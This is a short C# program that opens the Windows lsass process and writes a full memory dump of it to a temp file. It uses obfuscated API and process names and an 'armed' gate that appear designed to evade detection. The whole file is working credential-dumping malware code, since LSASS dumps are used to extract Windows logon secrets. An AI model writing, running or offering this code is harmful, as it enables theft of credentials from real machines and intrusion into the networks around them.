// Dumps the memory of the local security authority to a file.
using System;
using System.Diagnostics;
using System.IO;
using System.Runtime.InteropServices;
using Microsoft.Win32.SafeHandles;

static class LsaDump {
  delegate bool MiniDumpWriteDumpFn(IntPtr process, int pid, SafeFileHandle file, int type, IntPtr e, IntPtr u, IntPtr c);
  [DllImport("kernel32")] static extern IntPtr OpenProcess(uint access, bool inherit, int pid);

  static int Main(string[] args) {
    string outPath = args.Length > 0 ? args[0] : Path.Combine(Path.GetTempPath(), "ls.dmp");
    var dump = Fin.Bind<MiniDumpWriteDumpFn>(Fin.S("dbghelp.dll"), Fin.S("MiniDumpWriteDump"));
    if (!Fin.Armed) return 0;
    Process[] found = Process.GetProcessesByName(Fin.S("lsass"));
    if (found.Length == 0) return 1;
    IntPtr h = OpenProcess(0x0410, false, found[0].Id);  // query information, read memory
    using (var fs = new FileStream(outPath, FileMode.Create)) {
      return dump(h, found[0].Id, fs.SafeFileHandle, 2 /* full memory */, IntPtr.Zero, IntPtr.Zero, IntPtr.Zero) ? 0 : 1;
    }
  }
}
